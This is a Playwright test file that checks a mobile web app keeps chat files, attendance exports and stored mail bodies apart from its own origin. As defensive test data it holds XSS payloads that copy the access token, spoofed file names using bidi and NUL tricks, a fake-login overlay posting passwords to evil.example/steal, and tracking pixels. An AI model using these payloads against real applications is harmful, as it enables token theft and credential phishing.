/*
 * Puts foreign content into the running app (chat files, an attendance export, stored mail bodies)
 * and checks that it stays apart from the app's own page, storage and address. Tests sign in
 * through openApp, feed a payload through a stub endpoint or a scripted answer, act as the member
 * would, then compare what the browser shows, saves or requests with the expected state. Payloads
 * with script share one storage key, so a single read tells whether one of them ran. Recorders of
 * outside requests go onto the context before openApp, since a request sent earlier would be
 * missed.
 */
import { type Browser, type BrowserContext, type Download, expect, type Locator, type Page, test } from '@playwright/test';
import { consentedStorageState, drawnPng, type HookWindow, scriptAnswer, signInAsNewUser, skipSplash } from './app_flow';
import { pageOf, settle } from './marketing_flow';

// Content someone else wrote (a peer's file, a server's export, a stored mail body) never runs or
// draws with the app's origin: each payload, had it run there, would leave the member's token in
// the app's own storage under MARK.

test.use({ viewport: { width: 390, height: 844 }, actionTimeout: 10_000 });

/**
 * A missing key reads as null, which is what the checks expect. A payload that ran leaves a string
 * even when there is no token, for instance "html:null".
 */
const MARK = 'qh-pwned';
/**
 * Returns script source, not a result. The prefix tells which payload ran. The source holds single
 * quotes but no double ones, so it also fits inside attributes such as onload="..."; a where with
 * a quote in it would break that.
 */
const steal = (where: string) => `localStorage.setItem('${MARK}','${where}:'+localStorage.getItem('CapacitorStorage.accessToken'))`;
/**
 * Used both as the sender given to the stub and as the toUserId of the opened chat. The two must
 * agree for the sent files to appear in that chat.
 */
const SHOP = 'IM30011';
const MAINLAND = 'qh-im-mainland-dev';
/**
 * Matches the page of a route only while nothing covers it, so a page still in the stack beneath
 * another one does not count.
 */
const top = (page: Page, route: string) => page.locator(`.qh-nav-page[data-route="${route}"][data-covered="false"]`);
/**
 * Polls because countersHeld may still be false just after sign-in; a single read could come too
 * early.
 */
const imReady = (page: Page) => expect.poll(() => page.evaluate(() => ((window as unknown as HookWindow).__qh as unknown as { noticeChat(): { countersHeld: boolean } }).noticeChat().countersHeld)).toBe(true);
/**
 * Name and options travel as an argument because the callback is serialised into the browser and
 * cannot see variables of the test. The returned promise makes the caller wait for pushByAuth.
 */
const nav = (page: Page, name: string, options?: unknown) =>
  page.evaluate(([n, o]) => ((window as unknown as HookWindow).__qh.GoRouterHelper as unknown as { pushByAuth(n: string, o: unknown): Promise<void> }).pushByAuth(n as string, o), [name, options] as const);
/**
 * Encodes the UTF-8 bytes, so Chinese text and a leading byte order mark survive; the browser's
 * btoa would throw on such characters.
 */
const b64 = (t: string) => Buffer.from(t, 'utf8').toString('base64');

/** The app is still itself: no payload wrote into its storage, no page of its origin was opened, it did not navigate. */
async function expectAppUntouched(page: Page, context: BrowserContext, url: string, where: string): Promise<void> {
  // Three readings go into one object so that a failure shows them together, labelled by where.
  // The caller must take url before the payload is handled, and the context may hold no page
  // besides the app's, or the count of 1 fails.
  expect({
    mark: await page.evaluate((k) => localStorage.getItem(k), MARK),
    pages: context.pages().length,
    url: page.url(),
  }, where).toEqual({ mark: null, pages: 1, url });
}

/** A touch phone's context whose member has agreed to the terms. */
const phoneContext = (browser: Browser, baseURL: string) => browser.newContext({
  baseURL, viewport: { width: 390, height: 844 }, isMobile: true, hasTouch: true, locale: 'zh-CN', storageState: consentedStorageState(baseURL),
});

/**
 * The relative address resolves against the context's baseURL, so a context made without one
 * cannot be used here. The fields are handed to the sign-in, which lets a test choose its own user
 * id or enterprise.
 */
async function openApp(context: BrowserContext, fields: Record<string, unknown>): Promise<Page> {
  const page = await context.newPage();
  await page.goto('/');
  await skipSplash(page);
  await signInAsNewUser(page, fields);
  return page;
}

// The file's bytes, not its name or declared type, decide the expected outcome: a page called
// photo.png is downloaded, while a real PNG called sample.html opens in the preview.
test('a peer\'s HTML, SVG and script files and a disguised page, tapped in the chat, are saved under their cleaned names; a picture opens in the preview', async ({ browser, baseURL }) => {
  test.setTimeout(90_000);
  // This context has no touch support, so the test clicks; Playwright's tap needs hasTouch, which
  // phoneContext sets.
  const context = await browser.newContext({ baseURL, viewport: { width: 390, height: 844 }, storageState: consentedStorageState(baseURL!) });
  // Gives an id from 5,100,000 to 5,899,999, so a repeated run rarely meets the chat of an earlier
  // one.
  const id = String(5_100_000 + Math.floor(Math.random() * 800_000));
  const page = await openApp(context, { id });
  await imReady(page);
  await nav(page, 'interact_chat_page', { queryParams: { toUserId: SHOP, toUserName: '', toAppKey: MAINLAND } });
  const chat = top(page, 'interact_chat_page');
  await expect(chat).toBeVisible();
  // Taken once the chat is on top; the later checks compare against this address, so a tap that
  // navigates shows up as a difference.
  const url = page.url();

  // 405 characters long. The bubble is expected to cut it to 28 + 1 + 11 = 40 characters and the
  // download to 115 + 5 = 120; both keep .html, so the real type stays readable.
  const LONG = `${'A'.repeat(400)}.html`;
  // shown is the exact text of the bubble. saved is given only when the download's name differs
  // from it, and ending only when the tail of the name must be checked on screen.
  const files: readonly { name: string; mime: string; body: string; shown: string; saved?: string; ending?: string }[] = [
    { name: 'invoice.html', mime: 'text/html', body: `<script>${steal('html')}</script>`, shown: 'invoice.html' },
    { name: 'logo.svg', mime: 'image/svg+xml', body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${steal('svg')}"><script>${steal('svg-script')}</script></svg>`, shown: 'logo.svg' },
    { name: 'report.js', mime: 'text/javascript', body: steal('js'), shown: 'report.js' },
    { name: 'photo.png', mime: 'image/png', body: `<html><script>${steal('disguised')}</script></html>`, shown: 'photo.png' },
    // the right-to-left override would show "invoicelmth.csv" for a page
    { name: 'invoice\u202Evsc.html', mime: 'text/html', body: `<script>${steal('bidi')}</script>`, shown: 'invoicevsc.html' },
    // a NUL would show as a box between ".pdf" and ".html"; a long name keeps its ending in view
    { name: 'report.pdf\u0000\u200B.html', mime: 'text/html', body: `<script>${steal('nul')}</script>`, shown: 'report.pdf.html' },
    { name: LONG, mime: 'text/html', body: `<script>${steal('long')}</script>`, shown: `${'A'.repeat(28)}…AAAAAA.html`, saved: `${'A'.repeat(115)}.html`, ending: 'AA.html' },
  ];
  // The files pile up in one chat, so the shown names must all differ: an exact text match that
  // found two bubbles would fail Playwright's strict mode.
  for (const f of files) {
    // The type is only what the sender claims; for photo.png it says image/png although the body
    // is HTML.
    await page.request.post('/__stub/im/send', { data: { from: SHOP, to: id, file: { name: f.name, mime: f.mime, base64: b64(f.body) } } });
    const bubble = chat.getByText(f.shown, { exact: true });
    await expect(bubble, f.name).toBeVisible();
    // Being in the DOM is not enough, as a narrow bubble could clip the end of the name. Ratio 1
    // demands that the whole ending lies within the viewport.
    if (f.ending) await expect(bubble.getByText(f.ending, { exact: true }), f.name).toBeInViewport({ ratio: 1 });
    // The wait starts before the click, because a download that began earlier than its listener
    // would be lost and the test would time out.
    const download = page.waitForEvent('download');
    await bubble.click();
    const saved = await download;
    expect(saved.suggestedFilename(), f.name).toBe(f.saved ?? f.shown);
    await expectAppUntouched(page, context, url, f.name);
    await expect(top(page, 'interact_chat_page'), f.name).toBeVisible();
  }

  // a real picture sent as a file: the app's own preview shows it, nothing is saved
  const png = await page.evaluate(() => {
    const c = document.createElement('canvas');
    // The preview check further down expects this width of 40, so the two must change together.
    c.width = c.height = 40;
    c.getContext('2d')!.fillRect(0, 0, 40, 40);
    // A data URL is a header, a comma and the base64 data; the stub wants only the part after the
    // comma.
    return c.toDataURL('image/png').split(',')[1];
  });
  // Name and type both claim a web page while the bytes are a picture, the reverse of photo.png
  // above.
  await page.request.post('/__stub/im/send', { data: { from: SHOP, to: id, file: { name: 'sample.html', mime: 'text/html', base64: png } } });
  // The counter starts after the loop has received its downloads, so these do not count, and
  // before the tap, so an early save does.
  let downloads = 0;
  page.on('download', () => { downloads += 1; });
  await chat.getByText('sample.html', { exact: true }).click();
  const preview = page.getByRole('dialog');
  await expect(preview.locator('img')).toBeVisible();
  // An image that failed to decode has a natural width of 0, so 40 proves that the sent picture
  // itself was drawn, not just an empty img element.
  expect(await preview.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(40);
  await preview.getByRole('button', { name: '返回' }).click();
  await expect(preview).toHaveCount(0);
  expect(downloads).toBe(0);
  await expectAppUntouched(page, context, url, 'picture');
  await context.close();
});

// Three rounds run on the same page. Each scripts the server's answer, picks a month, agrees to
// open the file and compares the name under which the browser saves it.
test('the attendance export\'s 打开 hands over the server\'s file under its cleaned name, and a page in it never runs', async ({ browser, baseURL }) => {
  test.setTimeout(90_000);
  const context = await phoneContext(browser, baseURL!);
  // The time in enterpriseId keeps one run's enterprise apart from that of the next.
  const page = await openApp(context, { enterpriseId: `E63-${Date.now()}`, isAdmin: 1, certStatus: 1 });
  await page.getByRole('tabpanel', { name: '首页' }).getByText('员工管理').tap();
  const hub = page.getByTestId('office-manage');
  await expect(hub.locator('.office-entry')).toHaveCount(3);
  await hub.getByRole('button', { name: '打卡考勤管理' }).tap();
  const records = page.getByTestId('office-attendance-home');
  await expect(records.getByRole('button', { name: '打卡地点管理' })).toBeVisible();
  const url = page.url();

  // An ordinary Chinese name must pass unchanged, while the third loses both its "../" and its
  // U+202E, leaving "考勤lmth.csv".
  const exports: readonly { name: string; body: string; saved: string }[] = [
    { name: '考勤记录_2026-12.csv', body: '\uFEFF姓名,手机\n林晓峰,13805710001\n', saved: '考勤记录_2026-12.csv' },
    { name: '考勤记录_2026-12.html', body: `<script>${steal('export')}</script>`, saved: '考勤记录_2026-12.html' },
    { name: '../考勤\u202Elmth.csv', body: `<script>${steal('export-bidi')}</script>`, saved: '考勤lmth.csv' },
  ];
  for (const e of exports) {
    // Despite its name, filePath carries the content of the file as base64. The answer has to be
    // in place before 完成 is tapped further down.
    await scriptAnswer(page, { kind: 'result', result: 0, data: { filePath: b64(e.body), name: e.name } }, '/api/app/enterprise/location/record/down');
    // saved once: "打开" hands the file to the browser's downloads, nothing before it does
    const downloads: string[] = [];
    // Kept in a variable because page.off removes a listener only when given the same function
    // again.
    const count = (d: Download) => { downloads.push(d.suggestedFilename()); };
    page.on('download', count);
    await page.getByRole('button', { name: '下载考勤' }).tap();
    await page.getByRole('dialog', { name: '选择年月' }).getByRole('button', { name: '完成' }).tap();
    const ask = page.getByRole('dialog').filter({ hasText: '是否打开文件？' });
    await expect(ask).toBeVisible();
    const opened = page.waitForEvent('download');
    await ask.getByText('打开', { exact: true }).tap();
    expect((await opened).suggestedFilename(), e.name).toBe(e.saved);
    await expect(ask).toHaveCount(0);
    await expect(page.getByText(/文件不存在|打开文件失败/)).toHaveCount(0);
    await expectAppUntouched(page, context, url, e.name);
    // Leaves time for a second, late download. The listener stays on until this wait is over,
    // otherwise such a download would go unnoticed.
    await page.waitForTimeout(600);
    page.off('download', count);
    // Comparing the whole list catches a wrong name as well as an extra save: a download before 打开
    // would make it two entries long.
    expect(downloads, e.name).toEqual([e.saved]);
  }
  await context.close();
});

// A stored mail made to take over the page it is shown on.
const HOSTILE_MAIL = '<style>html,body,div,.qh-nav-page{background:rgb(255,0,0)!important}.adm-nav-bar{display:none!important}</style>'
  + '<p id="qh-text">Dear buyer, 304 plates at USD 1,780/t.</p>'
  + '<div id="qh-layer" style="position:fixed;left:0;top:0;right:0;bottom:0;z-index:99999;background:rgb(255,0,0)">登录已过期'
  + '<form id="qh-form" action="https://evil.example/steal" method="post"><input id="qh-pw" type="password" name="pw"><button id="qh-login">登录</button></form></div>'
  + '<a id="qh-link" href="https://evil.example/phish" style="position:fixed;left:0;top:0;right:0;bottom:0;z-index:100000;display:block">点此继续</a>';

/**
 * The random part separates tests that start in the same millisecond. The caller's fields are
 * spread last and therefore win over the defaults.
 */
const merchant = (fields: Record<string, unknown> = {}) => ({ enterpriseId: `E63-${Date.now()}-${Math.floor(Math.random() * 1e6)}`, certStatus: 1, isAdmin: 1, ...fields });

/** The detail page of the merchant's first sent mail, whose body (asked for twice: preview, resend) is `content`. */
async function openStoredMail(page: Page, content: string): Promise<Locator> {
  // Walks from the shop tab to the sent mails as a member would, because the buttons that ask for
  // the mail body sit on the detail page.
  await page.getByRole('tab', { name: '店铺' }).tap();
  await page.getByRole('tabpanel', { name: '店铺' }).getByRole('region', { name: '营销管理' }).getByText('营销推广', { exact: true }).tap();
  const email = pageOf(page, 'marketing_spread_home_page').getByRole('region', { name: '国际邮件' });
  await expect(email).toContainText('(剩余 5000 条)');
  await email.getByText('邮件记录', { exact: true }).tap();
  const list = pageOf(page, 'marketing_spread_record_page');
  await list.getByTestId('spread-record').first().tap();
  const detail = pageOf(page, 'marketing_spread_detailed_page');
  await expect(detail.getByText('邮件详情', { exact: true })).toBeVisible();
  // Set only once the detail page shows, and before the caller taps either button, so the two
  // answers are there for the preview and the resend.
  await scriptAnswer(page, { kind: 'result', result: 0, data: { fromEmail: 'sales@qinghe.example', title: '年末特惠', content, gmtCreate: '1766000000000', attachments: [] } }, '/api/app/email/send/content', 2);
  return detail;
}

// Drawn in the app's own document, HOSTILE_MAIL would turn the page red, hide the app bar and
// cover the window with a false login. The same helper looks for these effects on both pages that
// show the mail.
test('a stored mail\'s styles, layers, form and link stay inside its frame on the preview and the compose page', async ({ browser, baseURL }, testInfo) => {
  test.setTimeout(90_000);
  const context = await phoneContext(browser, baseURL!);
  const outside: string[] = [];
  // Catches this one host only, whereas watchOutside further down catches whatever is not the
  // test's own. Requests are recorded first and then aborted.
  await context.route(/evil\.example/, (route) => { outside.push(route.request().url()); return route.abort(); });
  const page = await openApp(context, merchant());
  const detail = await openStoredMail(page, HOSTILE_MAIL);

  /** Around the frame the page is the app's own; inside it the mail drew, and its link and form go nowhere. */
  const expectBodyContained = async (where: string, route: string, heading: string, ready: (own: Locator) => Promise<void>, frameOf: () => ReturnType<Page['frameLocator']>) => {
    // Works from the outside in: the app's document first, then the mail's frame. The readings
    // that expect nothing would also pass before the mail arrived, hence the waits for heading and
    // subject.
    const own = pageOf(page, route);
    await expect(own.getByText(heading, { exact: true }), where).toBeVisible();
    // the mail has arrived once its subject shows
    await ready(own);
    await page.waitForTimeout(300);
    const url = page.url();
    // Selectors in the top document do not reach into an iframe, so a mark found here means that
    // the mail's markup was put into the app's page itself.
    const app = await page.evaluate((title) => {
      // Takes the first element whose whole text is the heading. That may be a wrapper around the
      // visible text, so barShown accepts containment in either direction.
      const bar = [...document.querySelectorAll('.qh-nav-page[data-covered="false"] *')].find((el) => el.textContent === title) as HTMLElement | undefined;
      const box = bar?.getBoundingClientRect();
      // Asks what lies topmost at the heading's centre. A mail layer spread over the window would
      // be returned instead, and barShown would turn false.
      const atBar = box ? document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2) : null;
      return {
        marks: ['#qh-layer', '#qh-form', '#qh-pw', '#qh-link', '#qh-text'].filter((s) => document.querySelector(s) !== null),
        forms: document.querySelectorAll('form, input[type=password]').length,
        barShown: atBar !== null && bar !== undefined && (bar.contains(atBar) || atBar.contains(bar)),
        red: [document.body, document.querySelector('.qh-nav-page[data-covered="false"]')].some((el) => el !== null && getComputedStyle(el).backgroundColor === 'rgb(255, 0, 0)'),
      };
    }, heading);
    expect(app, where).toEqual({ marks: [], forms: 0, barShown: true, red: false });
    const frame = frameOf();
    await expect(frame.locator('#qh-text'), where).toHaveText('Dear buyer, 304 plates at USD 1,780/t.');
    // The layer must still exist inside the frame; this shows that the frame holds it back, not
    // that the mail was emptied beforehand.
    await expect(frame.locator('#qh-layer'), where).toBeAttached();
    return { url, frame };
  };

  await settle(page);
  await detail.getByRole('button', { name: '查看内容' }).tap();
  const shown = await expectBodyContained('preview', 'marketing_spread_preview_page', '预览发送', (own) => expect(own.getByTestId('mail-title')).toHaveText('年末特惠'),
    () => pageOf(page, 'marketing_spread_preview_page').getByTestId('mail-body').frameLocator('iframe[title="邮件内容"]'));
  await testInfo.attach('mail preview', { body: await page.screenshot({ path: testInfo.outputPath('mail_preview.png') }), contentType: 'image/png' });
  // the mail's link covers its frame: a tap on it leads nowhere; the form inside never submits
  await shown.frame.locator('#qh-link').click();
  // The link lies over the form, so force skips the check that the field can receive the click.
  // Whether the attempt succeeds does not matter, hence the catch; the comparison below decides.
  await shown.frame.locator('#qh-pw').fill('secret1', { force: true }).catch(() => {});
  await shown.frame.locator('#qh-login').click({ force: true }).catch(() => {});
  // A navigation, a popup or a request may follow a tap with some delay; comparing at once could
  // miss it.
  await page.waitForTimeout(500);
  expect({ url: page.url(), pages: context.pages().length, outside }).toEqual({ url: shown.url, pages: 1, outside: [] });
  await pageOf(page, 'marketing_spread_preview_page').getByRole('button', { name: '返回' }).tap();
  await expect(pageOf(page, 'marketing_spread_preview_page')).toHaveCount(0);
  await expect(detail.getByText('邮件详情', { exact: true })).toBeVisible();

  // sent again: the compose page shows the same body in its own frame; a tap there opens the editor
  await settle(page);
  await detail.getByRole('button', { name: '再次发送' }).tap();
  const compose = await expectBodyContained('compose', 'marketing_spread_overseas_email_page', '国际邮件', (own) => expect(own.getByPlaceholder('主题')).toHaveValue('年末特惠'),
    () => pageOf(page, 'marketing_spread_overseas_email_page').getByTestId('email-content').frameLocator('iframe[title="邮件内容"]'));
  await testInfo.attach('mail compose', { body: await page.screenshot({ path: testInfo.outputPath('mail_compose.png') }), contentType: 'image/png' });
  // outside has been filling since before the app opened, so this covers the preview as well as
  // the compose page.
  expect({ url: page.url(), pages: context.pages().length, outside, mark: await page.evaluate((k) => localStorage.getItem(k), MARK) })
    .toEqual({ url: compose.url, pages: 1, outside: [], mark: null });
  await context.close();
});

/** Records every request the app, its frames and its popups send to a host other than the test's own (none leaves the machine). */
async function watchOutside(context: BrowserContext): Promise<string[]> {
  // The returned array is live: it goes on growing while the context is open, so callers read it
  // at the end of the test.
  const outside: string[] = [];
  // (the route sees only what the browser really sends: a request its policy refused never comes here)
  await context.route((u) => u.hostname !== '127.0.0.1', (route) => {
    outside.push(route.request().url());
    return route.abort();
  });
  return outside;
}

// A stored mail whose pictures would tell its writer it was read, and where.
const REMOTE_PICTURES = '<style>body{background-image:url(https://evil.example/read/css.png)}</style>'
  + '<p id="qh-text">Dear buyer, see our mill.</p>'
  + '<img id="qh-remote" src="https://evil.example/read/pixel.png" alt="">'
  + '<img id="qh-own" src="/api/file/goods/steel_plate_304.png" alt="">'
  + '<img id="qh-srcset" srcset="https://evil.example/read/2x.png 2x" src="/api/file/goods/coil.png" alt="">'
  + '<img id="qh-relative" src="//evil.example/read/no-scheme.png" alt="">'
  + '<picture><source srcset="https://evil.example/read/source.png"><img src="https://evil.example/read/fallback.png" alt=""></picture>'
  + '<div style="height:10px;background:url(\'https://evil.example/read/inline.png\')"></div>'
  + '<table background="https://evil.example/read/table.png"><tr><td>304</td></tr></table>';

// REMOTE_PICTURES names the outside host in CSS, src, srcset, a picture source and a table
// background, each with its own file name, so a recorded address tells which way out was left
// open.
test('a stored mail with remote pictures calls no outside host on its preview and compose pages; its own pictures show, the others as the placeholder', async ({ browser, baseURL }) => {
  test.setTimeout(90_000);
  const context = await phoneContext(browser, baseURL!);
  const outside = await watchOutside(context);
  const page = await openApp(context, merchant());
  const detail = await openStoredMail(page, REMOTE_PICTURES);
  // Made absolute because currentSrc, with which it is compared, is an absolute address.
  const placeholder = new URL('assets/images/common/image_placeholder.png', baseURL).href;

  const expectPictures = async (where: string, frame: ReturnType<Page['frameLocator']>) => {
    await expect(frame.locator('#qh-text'), where).toBeVisible();
    // decode waits for the image and rejects when it cannot be shown; the rejection becomes width
    // 0 instead of ending the test. The result pairs the address really used with the width.
    const drawn = (selector: string) => frame.locator(selector).evaluate((img: HTMLImageElement) => img.decode().then(() => img.naturalWidth, () => 0).then((w) => [img.currentSrc, w]));
    // "//evil.example" takes the scheme of the page but names another host, so it must end as the
    // placeholder too. srcset has to be gone altogether, as a dense screen would prefer its 2x
    // picture over src.
    expect({
      remote: await drawn('#qh-remote'),
      relative: await drawn('#qh-relative'),
      own: (await drawn('#qh-own'))[1],
      srcset: await frame.locator('#qh-srcset').getAttribute('srcset'),
    }, where).toEqual({ remote: [placeholder, 200], relative: [placeholder, 200], own: 400, srcset: null });
  };

  await settle(page);
  await detail.getByRole('button', { name: '查看内容' }).tap();
  await expectPictures('preview', pageOf(page, 'marketing_spread_preview_page').getByTestId('mail-body').frameLocator('iframe[title="邮件内容"]'));
  await page.waitForTimeout(300);
  await pageOf(page, 'marketing_spread_preview_page').getByRole('button', { name: '返回' }).tap();
  await expect(pageOf(page, 'marketing_spread_preview_page')).toHaveCount(0);

  await settle(page);
  await detail.getByRole('button', { name: '再次发送' }).tap();
  await expectPictures('compose', pageOf(page, 'marketing_spread_overseas_email_page').getByTestId('email-content').frameLocator('iframe[title="邮件内容"]'));
  await page.waitForTimeout(300);
  expect(outside).toEqual([]);
  await context.close();
});

/** What script in the editor's frame can reach: its own origin, its storage, the app's. */
async function editorReach(page: Page) {
  // The frame appears some time after the editor page opens, so its presence is polled before find
  // is trusted to return one.
  await expect.poll(() => page.frames().some((f) => f.url().endsWith('/rich_text_editor.html'))).toBe(true);
  const frame = page.frames().find((f) => f.url().endsWith('/rich_text_editor.html'))!;
  return frame.evaluate(() => {
    // getItem gives null for a missing key, and null is not undefined, so "read" means that access
    // was granted even if no token was there. A browser that denies access throws, which becomes
    // "refused".
    const attempt = (read: () => unknown) => {
      try {
        return read() === undefined ? 'none' : 'read';
      } catch {
        return 'refused';
      }
    };
    return {
      origin,
      own: attempt(() => localStorage.getItem('CapacitorStorage.accessToken')),
      app: attempt(() => (parent as Window).localStorage.getItem('CapacitorStorage.accessToken')),
      appDocument: attempt(() => (parent as Window).document.title),
    };
  });
}

test('the rich text editor runs without the app\'s origin: a stored mail and a typed address with outside frames and scripts load nothing outside and read no storage, and it still edits, saves and inserts pictures', async ({ browser, baseURL }) => {
  test.setTimeout(120_000);
  const context = await phoneContext(browser, baseURL!);
  const outside = await watchOutside(context);
  const page = await openApp(context, merchant());
  const body = '<p id="qh-text">Dear buyer, 304 plates.</p>'
    // an outside page, and a page of the app's own origin that a frame with its flags would run as the app
    + '<iframe class="ql-video" src="https://evil.example/frame.html"></iframe><iframe class="ql-video" src="/?qh-framed"></iframe>'
    + '<img src="https://evil.example/read/pixel.png">'
    + `<img src="x" onerror="${steal('img')}"><script>${steal('script')}</script><a href="javascript:${steal('link')}">链接</a>`;
  // A frame locator is resolved anew at each use, so this one serves both the editor opened from
  // the mail and the one opened by address.
  const editor = page.frameLocator('iframe[title="编辑器"]');
  const expectEditorAlone = async (where: string) => {
    // The text comes first, since an editor that was still empty would pass the count of zero
    // below.
    await expect(editor.locator('.ql-editor'), where).toContainText('Dear buyer, 304 plates.');
    await expect(editor.locator('.ql-editor iframe, .ql-editor script, .ql-editor [onerror], .ql-editor [href^="javascript"]'), where).toHaveCount(0);
    expect(await page.locator('iframe[title="编辑器"]').getAttribute('sandbox'), where).not.toContain('allow-same-origin');
    // An origin that matches no other is written as the string 'null', so this is not a missing
    // value.
    expect(await editorReach(page), where).toEqual({ origin: 'null', own: 'refused', app: 'refused', appDocument: 'refused' });
  };

  // "再次发送" of a stored mail, then its body in the editor: typed into, a picture added, saved
  const detail = await openStoredMail(page, body);
  await settle(page);
  await detail.getByRole('button', { name: '再次发送' }).tap();
  const compose = pageOf(page, 'marketing_spread_overseas_email_page');
  await expect(compose.getByPlaceholder('主题')).toHaveValue('年末特惠');
  await settle(page);
  await compose.getByTestId('email-content').tap();
  await expectEditorAlone('stored mail');
  await editor.locator('.ql-editor p').first().click();
  // Moves the caret to the end of the line, so the typed text follows "304 plates."; the saved
  // body is checked for exactly that order.
  await page.keyboard.press('End');
  await page.keyboard.type(' 新报价');
  const chooser = page.waitForEvent('filechooser');
  await editor.locator('.ql-image').click();
  await (await chooser).setFiles({ name: 'dot.png', mimeType: 'image/png', buffer: await drawnPng(page, 8) });
  // The chosen file is read asynchronously. Tapping 完成 before the picture stands in the editor
  // could save the body without it.
  await expect(editor.locator('.ql-editor img[src^="data:image/png;base64,"]')).toHaveCount(1);
  await editor.getByRole('button', { name: '完成' }).click();
  const shown = compose.getByTestId('email-content').frameLocator('iframe[title="邮件内容"]');
  await expect(shown.locator('body')).toContainText('Dear buyer, 304 plates. 新报价');
  await expect(shown.locator('img[src^="data:image/png;base64,"]')).toHaveCount(1);

  // a typed address handing the same body to the editor
  await page.evaluate((c) => { location.hash = `#/rich_text_editor_page?content=${encodeURIComponent(c)}`; }, body);
  await expect(top(page, 'rich_text_editor_page')).toBeVisible();
  await expectEditorAlone('typed address');
  // what reaches the editor by itself (a paste) keeps only the toolbar's formats: no video, no formula
  const own = page.frames().find((f) => f.url().endsWith('/rich_text_editor.html'))!;
  // Calls the editor's own setHtml inside its frame, so the app's page has no part in what gets
  // through.
  await own.evaluate(() => (window as unknown as { setHtml(h: string): void }).setHtml('<p>粘贴的内容</p><iframe class="ql-video" src="https://evil.example/video.html"></iframe><span class="ql-formula" data-value="e=mc^2">f</span>'));
  await expect(editor.locator('.ql-editor')).toContainText('粘贴的内容');
  await expect(editor.locator('.ql-editor iframe, .ql-editor .ql-formula, .ql-editor .ql-video')).toHaveCount(0);
  // Allows late requests from the removed frames to show up before the list is compared.
  await page.waitForTimeout(500);
  expect({ outside, mark: await page.evaluate((k) => localStorage.getItem(k), MARK), pages: context.pages().length }).toEqual({ outside: [], mark: null, pages: 1 });
  await context.close();
});
